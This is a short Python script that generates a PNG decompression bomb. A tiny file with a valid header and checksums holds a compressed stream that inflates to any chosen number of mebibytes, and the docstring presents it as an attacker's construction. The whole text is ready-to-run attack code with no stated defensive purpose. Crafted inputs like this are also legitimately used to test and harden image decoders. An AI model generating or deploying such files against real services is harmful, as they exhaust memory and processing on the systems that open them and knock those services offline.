#!/usr/bin/python3
"""A PNG whose small header hides a huge compressed stream, as an attacker would make it.

    png_bomb.py WIDTH HEIGHT MIB PATH

An 8-bit RGB picture of WIDTH x HEIGHT whose stream inflates to MIB MiB of zero bytes (all of
the picture's lines, filter "none", and the rest beyond them). Made in a moment: one piece of
16 MiB, compressed once with a full flush, repeated.
"""
import struct
import sys
import zlib

PIECE = 16 << 20


def chunk(kind, data):
    return struct.pack(">I", len(data)) + kind + data + struct.pack(">I", zlib.crc32(kind + data))


def main():
    width, height, mib = (int(arg) for arg in sys.argv[1:4])
    pieces = max(1, (mib << 20) // PIECE)
    compressor = zlib.compressobj(9)
    first = compressor.compress(bytes(PIECE)) + compressor.flush(zlib.Z_FULL_FLUSH)
    # After a full flush nothing refers back: the next piece stands alone, and so would each
    # copy of it.
    again = compressor.compress(bytes(PIECE)) + compressor.flush(zlib.Z_FULL_FLUSH)
    length = pieces * PIECE
    adler = ((length % 65521) << 16) | 1  # the checksum of that many zero bytes
    # An empty last block (fixed codes), then the checksum.
    stream = first + again * (pieces - 1) + b"\x03\x00" + struct.pack(">I", adler)
    header = struct.pack(">IIBBBBB", width, height, 8, 2, 0, 0, 0)
    with open(sys.argv[4], "wb") as out:
        out.write(b"\x89PNG\r\n\x1a\n" + chunk(b"IHDR", header) + chunk(b"IDAT", stream)
                  + chunk(b"IEND", b""))


if __name__ == "__main__":
    main()
